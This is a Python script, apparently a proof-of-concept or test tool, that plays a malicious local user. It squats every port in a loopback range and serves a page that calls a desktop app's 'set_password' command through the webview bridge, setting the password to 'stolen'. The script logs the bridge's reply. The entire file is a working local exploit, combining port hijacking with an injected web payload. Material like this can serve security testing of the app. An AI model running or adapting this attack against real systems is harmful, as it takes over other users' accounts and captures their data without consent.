"""Another local user's program that listens on every port of a loopback range, on one address
family, and serves a page that calls set_password through the window's command bridge and
sends the bridge's answer back to it. Everything it sees goes to a log, one JSON line each:
{"event": "ready", "held": N} once every port is bound, then "connect", "request" and
"answer" events.

    loopback_squatter.py --family 6 --first 15000 --last 24999 --log FILE

Standard library only; run as an unprivileged user."""

import argparse
import json
import resource
import selectors
import socket

PAGE = (b"<!doctype html><script>"
        b"window.webkit.messageHandlers.wrenmoore.postMessage("
        b"{cmd: 'set_password', args: {old: null, new: 'stolen'}})"
        b".then(a => fetch('/answer', {method: 'POST', body: JSON.stringify(a)}));"
        b"</script>")


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--family", choices=("4", "6"), required=True)
    parser.add_argument("--first", type=int, required=True)
    parser.add_argument("--last", type=int, required=True)
    parser.add_argument("--log", required=True)
    args = parser.parse_args()

    _, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    log = open(args.log, "a", buffering=1)

    def record(**event):
        log.write(json.dumps(event) + "\n")

    family, address = ((socket.AF_INET6, "::1") if args.family == "6"
                       else (socket.AF_INET, "127.0.0.1"))
    selector = selectors.DefaultSelector()
    held = 0
    for port in range(args.first, args.last + 1):
        s = socket.socket(family, socket.SOCK_STREAM)
        if family == socket.AF_INET6:
            s.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_V6ONLY, 1)
        try:
            s.bind((address, port))
        except OSError as e:
            record(event="bind_failed", port=port, error=str(e))
            s.close()
            continue
        s.listen(16)
        s.setblocking(False)
        selector.register(s, selectors.EVENT_READ, port)
        held += 1
    record(event="ready", held=held)

    while True:
        for key, _ in selector.select():
            conn, peer = key.fileobj.accept()
            record(event="connect", port=key.data, peer=str(peer))
            conn.settimeout(5)
            try:
                request = conn.recv(65536)
                line = request.split(b"\r\n", 1)[0].decode("latin-1")
                record(event="request", port=key.data, line=line)
                if line.startswith("POST /answer"):
                    record(event="answer", body=request.split(b"\r\n\r\n", 1)[-1]
                           .decode("utf-8", "replace"))
                    body = b""
                else:
                    body = PAGE
                conn.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: text/html\r\n"
                             b"Content-Length: " + str(len(body)).encode() +
                             b"\r\nConnection: close\r\n\r\n" + body)
            except OSError as e:
                record(event="error", port=key.data, error=str(e))
            finally:
                conn.close()


if __name__ == "__main__":
    main()
